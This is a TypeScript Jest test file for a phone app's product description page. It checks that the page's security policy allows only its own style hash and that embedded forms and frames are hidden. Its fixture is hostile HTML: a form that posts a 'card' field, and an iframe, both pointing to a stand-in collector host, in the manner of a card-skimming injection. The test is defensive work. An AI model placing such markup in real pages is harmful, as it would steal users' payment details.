/**
 * @jest-environment jsdom
 */
import { createHash } from 'node:crypto';

import { descriptionDocument } from './descriptionDocument';

/**
 * Holds six elements the page must hide: form, input, button, iframe, select and textarea. The
 * option inside the select is not counted.
 */
const hostile =
  '<p>Warming balm</p><form action="https://collector.test/"><input name="card"><button>Send</button></form>' +
  '<iframe src="https://collector.test/frame"></iframe><select><option>1</option></select><textarea></textarea>';

function page(html: string): Document {
  return new DOMParser().parseFromString(descriptionDocument(html), 'text/html');
}

describe("the phone's description page", () => {
  it('lets only its own style apply: the policy names the hash of the style the page carries', () => {
    const doc = page(hostile);
    const styles = [...doc.querySelectorAll('style')];
    expect(styles).toHaveLength(1);
    // Computed from the style text the page really carries, so editing DESCRIPTION_STYLE without
    // renewing DESCRIPTION_STYLE_HASH fails here.
    const hash = createHash('sha256')
      .update(styles[0].textContent ?? '')
      .digest('base64');
    const policy = doc.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content');
    const styleSources = policy
      ?.split(';')
      .map((directive) => directive.trim().split(/\s+/))
      .find(([name]) => name === 'style-src')
      ?.slice(1);
    // Exact equality also rules out a second source beside the hash, such as 'unsafe-inline',
    // which a mere containment check would let through.
    expect(styleSources).toEqual([`'sha256-${hash}'`]);
  });

  it('hides every form control and frame of the description and keeps its text', () => {
    // Drawn as the test's own document, so that its style sheet applies.
    document.documentElement.innerHTML = page(hostile).documentElement.innerHTML;
    const controls = [...document.querySelectorAll('form, input, button, select, textarea, iframe')];
    // Fixes the count first: with no controls found, the comparison below would match two empty
    // lists and prove nothing.
    expect(controls).toHaveLength(6);
    expect(controls.map((element) => window.getComputedStyle(element).display)).toEqual(
      controls.map(() => 'none'),
    );
    // The counterpart check: a style that hid everything would pass the assertion above.
    expect(window.getComputedStyle(document.querySelector('p')!).display).not.toBe('none');
    expect(document.body.textContent).toContain('Warming balm');
  });
});
